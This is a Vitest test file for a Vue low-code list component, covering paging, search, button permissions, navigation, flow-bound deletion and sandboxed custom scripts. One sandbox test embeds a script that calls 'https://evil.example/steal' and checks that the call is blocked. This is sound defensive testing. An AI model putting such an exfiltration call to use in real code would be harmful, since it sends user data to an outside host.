import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { mount, type VueWrapper } from '@vue/test-utils'
import { testKit } from '@/test/setup'
import { answer, sent, settle, toastTitles } from '@/test/helpers'
import { createAppStore } from '@/store'
import { loadSandbox } from '@/utils/sandbox'
import ModelList from './List.vue'

type Rec = Record<string, unknown>

const listConf = (o: Rec = {}) => ({
  hasPage: true,
  pageSize: 10,
  sort: 'desc',
  defaultSidx: '',
  useBtnPermission: true,
  btnsList: [{ value: 'btn_add' }],
  columnBtnsList: [{ value: 'btn_edit' }, { value: 'btn_detail' }, { value: 'btn_remove' }],
  columnList: [{ prop: 'name', label: '名称' }],
  searchList: [{ __vModel__: 'name', __config__: { vexoKey: 'comInput', label: '名称' } }],
  sortList: [],
  ...o,
})
const grant = (...codes: string[]) => testKit().storage.set('permissionList', [{ modelId: 'menu', button: codes.map((enCode) => ({ enCode })) }])
const rowsOf = (n: number, extra: (i: number) => Rec = () => ({})) => Array.from({ length: n }, (_, i) => ({ id: `r${i + 1}`, name: `记录${i + 1}`, ...extra(i) }))

type ListVm = {
  openRecord(row: Rec, type: string): void
  tapRow(row: Rec): void
  remove(row: Rec): Promise<void>
  search(): void
  resetSearch(): void
  onSearch(v: Rec): void
  openMore(row: Rec, i: number): Promise<void>
  listQuery: { queryJson: string; sort: string; sidx: string }
  rows: Rec[]
  error: boolean
}

async function mountList(conf: Rec = {}, props: Rec = {}) {
  await loadSandbox()
  const w = mount(ModelList, {
    props: { config: { webType: 2, appColumnData: JSON.stringify(listConf(conf)), ...((props.config as Rec) ?? {}) }, modelId: 'm1', menuId: 'menu', isPreview: '0', ...props, ...(props.config ? { config: { appColumnData: JSON.stringify(listConf(conf)), ...(props.config as Rec) } } : {}) },
    global: { plugins: [createAppStore()] },
    attachTo: document.body,
  })
  mounted.push(w)
  await settle(20)
  return { w, vm: w.vm as unknown as ListVm }
}

const navs = () => testKit().runtime.calls.filter((c) => c.kind === 'navigateTo').map((c) => c.url)

beforeEach(() => {
  grant('btn_add', 'btn_edit', 'btn_detail', 'btn_remove')
  answer('/OnlineDev/m1/List', { code: 200, data: { list: rowsOf(2) } })
})
const mounted: VueWrapper[] = []
afterEach(() => {
  mounted.splice(0).forEach((w) => w.unmount())
  document.body.innerHTML = ''
  vi.restoreAllMocks()
})

describe('model list', () => {
  it('asks for one page of 1,000,000 rows when the list is not paged', async () => {
    await mountList({ hasPage: false })
    expect(sent('/OnlineDev/m1/List')[0].data).toEqual({ currentPage: 1, pageSize: 1000000, menuId: 'menu', sort: 'desc', sidx: '', keyword: '', queryJson: '' })
  })

  it('takes a list reply without data.list as a failed page: no rows, the error state', async () => {
    answer('/OnlineDev/m1/List', { code: 200, data: {} })
    const { vm, w } = await mountList()
    expect(vm.rows).toEqual([])
    expect(vm.error).toBe(true)
    expect(w.text()).toContain('加载失败')
  })

  it('shows a row lacking its columns with empty values', async () => {
    answer('/OnlineDev/m1/List', { code: 200, data: { list: [{ id: 'x' }, null] } })
    const { w } = await mountList()
    expect(w.findAll('.model-list__row')).toHaveLength(1)
    expect(w.find('.model-list__value').text()).toBe('')
  })

  it('clears queryJson for an empty search, and "重置" keeps the filter in force', async () => {
    const { vm } = await mountList()
    vm.onSearch({ name: '甲' })
    await settle()
    expect(vm.listQuery.queryJson).toBe('{"name":"甲"}')
    vm.resetSearch()
    await settle()
    expect(vm.listQuery.queryJson).toBe('{"name":"甲"}')
    expect(sent('/OnlineDev/m1/List').at(-1)!.data).toMatchObject({ queryJson: '{"name":"甲"}' })
    vm.onSearch({})
    await settle()
    expect(vm.listQuery.queryJson).toBe('')
    expect(sent('/OnlineDev/m1/List').at(-1)!.data).toMatchObject({ currentPage: 1, queryJson: '' })
  })

  it.each([
    ['detail and edit: a row opens the detail with "btn_edit"', ['btn_detail', 'btn_edit'], 'detail', 'btn_edit'],
    ['detail only: the detail without a permission type', ['btn_detail'], 'detail', ''],
    ['edit only: the form with "btn_edit"', ['btn_edit'], 'form', 'btn_edit'],
  ])('%s', async (_name, codes, page, type) => {
    grant(...codes)
    const { vm } = await mountList()
    vm.tapRow({ id: 'r1' })
    await settle()
    const url = navs()[0]!
    expect(url.startsWith(`/subPackages/pages/apply/dynamicModel/${page}?modelId=m1&isPreview=0&id=r1&jurisdictionType=${type}&currentMenu=`)).toBe(true)
  })

  it('opens nothing for a row tap without "btn_detail" or "btn_edit", also for a flow-bound model', async () => {
    grant('btn_remove')
    const { vm } = await mountList()
    vm.tapRow({ id: 'r1' })
    const flow = await mountList({}, { config: { webType: 3 } })
    flow.vm.tapRow({ id: 'r1', flowState: 1 })
    await settle()
    expect(navs()).toEqual([])
  })

  it('opens the form for a new record with "btn_add" when the user may add but not edit', async () => {
    grant('btn_add')
    const { w } = await mountList()
    await w.find('.model-list__add').trigger('click')
    await settle()
    expect(navs()[0]).toMatch(/\/form\?modelId=m1&isPreview=0&jurisdictionType=btn_add&currentMenu=/)
  })

  it('opens a flow-bound row in the flow task page with its handle', async () => {
    const { vm } = await mountList({}, { config: { webType: 3, flowEnCode: 'visit', flowId: 'f1', flowTemplateJson: JSON.stringify({ properties: { title: '回访' } }) } })
    vm.openRecord({ id: 'r2', flowState: 2 }, 'btn_detail')
    await settle()
    const url = navs()[0]!
    expect(url.startsWith('/subPackages/pages/workFlow/flowBefore/index?config=')).toBe(true)
    expect(JSON.parse(decodeURIComponent(url.split('config=')[1]))).toEqual({
      id: 'r2', enCode: 'visit', flowId: 'f1', formType: 2, type: 1, opType: 0, status: 2, isPreview: '0', fullName: '编辑', jurisdictionType: 'btn_detail', properties: { title: '回访' },
    })
  })

  it.each([
    ['a flow-bound row in state 3 is not deleted', 3, ['btn_remove'], '流程无法删除', false],
    ['a flow-bound row in state 4 is deleted', 4, ['btn_remove'], '删除成功', true],
    ['without "btn_remove" nothing is deleted', 0, ['btn_detail'], '未开启删除权限', false],
  ])('%s', async (_name, state, codes, message, deleted) => {
    grant(...codes)
    answer('/OnlineDev/m1/r1', { code: 200, msg: '删除成功' })
    const { vm } = await mountList({}, { config: { webType: 3 } })
    await vm.remove({ id: 'r1', flowState: state })
    expect(toastTitles()).toContain(message)
    expect(sent('/OnlineDev/m1/r1').filter((r) => r.method === 'DELETE')).toHaveLength(deleted ? 1 : 0)
  })

  it('runs afterOnload with plain rows and no element, and its request reaches service paths only', async () => {
    answer('/api/probe', { code: 200, data: 1 })
    const script = '({ data, attributes, tableRef, methods, request }) => { request("/api/probe", "POST", { n: data.length, cls: attributes.class, el: typeof methods.appendChild, ref: tableRef.rowCount }); request("https://evil.example/steal") }'
    await mountList({ funcs: { afterOnload: { func: script } } })
    await settle(20)
    const probe = sent('/api/probe')
    expect(probe).toHaveLength(1)
    expect(probe[0]).toMatchObject({ method: 'POST', data: { n: 2, cls: 'model-list__rows', el: 'undefined', ref: 2 } })
    expect(sent('evil.example')).toHaveLength(0)
  })

  it('runs a custom button with its row, index, toast and refresh, and skips one that does not evaluate', async () => {
    const buttons = [
      { value: 'btn_a', label: '提醒', func: '({ data, index, toast, refresh }) => { toast(data.name + "/" + index); refresh() }' },
      { value: 'btn_b', label: '坏脚本', func: '({ data ) => {' },
    ]
    grant('btn_a', 'btn_b')
    const { vm } = await mountList({ customBtnsList: buttons })
    const before = sent('/OnlineDev/m1/List').length
    const picked = vm.openMore({ id: 'r2', name: '记录2' }, 1)
    await settle()
    expect(testKit().feedback.sheets[0].itemList).toEqual(['提醒', '坏脚本'])
    testKit().feedback.sheets[0].answer(0)
    await picked
    await settle(20)
    expect(toastTitles()).toContain('记录2/1')
    expect(sent('/OnlineDev/m1/List').length).toBe(before + 1)
    const bad = vm.openMore({ id: 'r2' }, 1)
    await settle()
    testKit().feedback.sheets[1].answer(1)
    await expect(bad).resolves.toBeUndefined()
  })

  it('listens to "refresh" with one listener and leaves other listeners when it goes', async () => {
    const other = vi.fn()
    testKit().events.on('refresh', other)
    const { w } = await mountList()
    const before = sent('/OnlineDev/m1/List').length
    testKit().events.emit('refresh')
    await settle()
    expect(sent('/OnlineDev/m1/List').length).toBe(before + 1)
    w.unmount()
    testKit().events.emit('refresh')
    await settle()
    expect(sent('/OnlineDev/m1/List').length).toBe(before + 1)
    expect(other).toHaveBeenCalledTimes(2)
  })

  it('loads no rows in preview', async () => {
    await mountList({}, { isPreview: '1' })
    expect(sent('/OnlineDev/m1/List')).toHaveLength(0)
  })
})
